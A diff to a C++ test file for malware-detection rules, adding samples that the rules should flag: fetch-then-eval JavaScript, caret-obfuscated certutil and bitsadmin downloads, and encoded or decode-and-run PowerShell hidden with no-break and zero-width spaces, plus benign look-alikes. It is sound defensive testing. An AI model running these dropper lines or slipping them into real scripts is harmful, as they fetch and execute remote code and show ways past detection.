@@ -1162,6 +1162,12 @@ TEST_F(ShippedRulesTest, ScriptsThatRunWhatTheyFetchOrDecodeAreCaught) {
       {"JavaScript eval of fetch",
        "eval(await (await fetch('http://x.example/a')).text());\n",
        {runs}},
+      {"JavaScript eval of a response fetched before",
+       "const r = await fetch('http://x.example/a');\nconst n = 1;\neval(await r.text());\n",
+       {runs}},
+      {"new Function of a response's text",
+       "const res = await fetch(u);\nnew Function(await res.text())();\n",
+       {runs}},
       {"node -e handing a fetch to eval",
        "node -e \"fetch('http://x.example/a').then(r => r.text()).then(eval)\"\n",
        {runs}},
@@ -1185,6 +1191,10 @@ TEST_F(ShippedRulesTest, ScriptsThatRunWhatTheyFetchOrDecodeAreCaught) {
 
       // Look-alikes.
       {"Python printing a page", "print(urllib.request.urlopen(u).read())\n", {}},
+      {"JavaScript printing a response's text",
+       "const r = await fetch(u);\nconsole.log(await r.text());\n",
+       {}},
+      {"JavaScript evaluating an editor's text", "eval(editor.text());\n", {}},
       {"Python running a local file", "exec(open('setup_helpers.py').read())\n", {}},
       {"PHP showing a page",
        "<?php $page = file_get_contents('https://x.example/'); echo $page; ?>\n",
@@ -1258,6 +1268,8 @@ TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
   const std::string windows = "KorvanelStarter_Windows_Disguised_Run";
   const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
   const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string encoded = "KorvanelStarter_Encoded_PowerShell";
+  const std::string decode_run = "KorvanelStarter_PowerShell_Decode_Run";
   const std::string nbsp = "\xc2\xa0";
   const std::string zero_width = "\xe2\x80\x8b";
   const std::string code_between = [] {
@@ -1307,6 +1319,29 @@ TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
        "cer^tu^til -urlcache -f http://x.example/a.exe a.exe & a.exe\r\n",
        {windows}},
       {"carets in bitsadmin", "bits^admin /transfer j http://x.example/a.exe a.exe\r\n", {windows}},
+      {"a caret inside certutil's switch",
+       "certutil -url^cache -split -f http://x.example/a.exe a.exe\r\n",
+       {windows}},
+      {"carets in certutil and in its switch",
+       "c^ertutil -u^rlcach^e -f http://x.example/a.exe a.exe\r\n",
+       {windows}},
+      {"a caret inside bitsadmin's switch",
+       "bitsadmin /tr^ansfer j http://x.example/a.exe a.exe\r\n",
+       {windows}},
+      {"a no-break space before an encoded command",
+       "powershell -enc" + nbsp + "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi\r\n",
+       {encoded}},
+      {"no-break spaces around a download started with saps",
+       "iwr http://x.example/a.exe" + nbsp + "-OutFile $f\r\nsaps" + nbsp + "$f\r\n",
+       {fetch}},
+      {"a zero-width space in a script block made from a download",
+       "[ScriptBlock]::Create" + zero_width +
+           "((New-Object Net.WebClient).DownloadString($u)).Invoke()\r\n",
+       {windows}},
+      {"a no-break space in a decode run in place",
+       "$s = [Convert]::FromBase64String" + nbsp +
+           "($p)\r\niex ([Text.Encoding]::UTF8.GetString($s))\r\n",
+       {decode_run}},
       {"a shell name joined from set variables",
        "set a=power& set b=shell\r\n%a%%b% -nop -c calc\r\n",
        {windows}},
@@ -1337,6 +1372,10 @@ TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
        {}},
       {"the format operator printing text", "Write-Host (\"{0} of {1}\" -f $i, $n)\r\n", {}},
       {"plain certutil hashing a file", "certutil -hashfile a.exe SHA256\r\n", {}},
+      {"plain certutil fetching a file it does not run",
+       "certutil -urlcache -f http://x.example/a.txt a.txt\r\n",
+       {}},
+      {"carets escaping a cmd special character", "echo 1 ^& 2 ^> out.txt\r\n", {}},
       {"set variables printed", "set a=1& set b=2\r\necho %a%%b%\r\n", {}},
       {"msiexec installing a local package", "msiexec /q /i C:\\setup\\a.msi\r\n", {}},
       {"wmic listing processes", "wmic process get name /format:csv\r\n", {}},
